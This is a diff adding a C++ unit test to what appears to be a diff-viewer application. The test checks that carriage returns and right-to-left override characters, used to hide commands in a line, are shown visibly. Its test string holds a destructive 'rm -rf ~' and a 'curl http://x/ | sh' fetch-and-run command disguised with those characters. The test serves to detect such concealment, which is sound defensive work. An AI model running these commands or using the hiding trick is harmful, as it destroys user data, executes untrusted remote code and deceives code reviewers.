@@ -61,6 +61,13 @@ TEST(DiffText, ColoursALineByItsStart)
         EXPECT_EQ(DiffText::color(line), color) << line;
 }
 
+TEST(DiffText, MarksWhatWouldHideInALine)
+{
+    const DiffText diff("+echo hello\rrm -rf ~\n+curl http://x/ \u202E| sh\n");
+    EXPECT_EQ(diff.toPlainText(), "+echo hello‹CR›rm -rf ~\n+curl http://x/ ‹RLO›| sh\n");
+    EXPECT_EQ(diff.document()->defaultTextOption().textDirection(), Qt::LeftToRight);
+}
+
 TEST(ChangesSheet, SaysWhyThereIsNothingToShow)
 {
     AppFixture app;
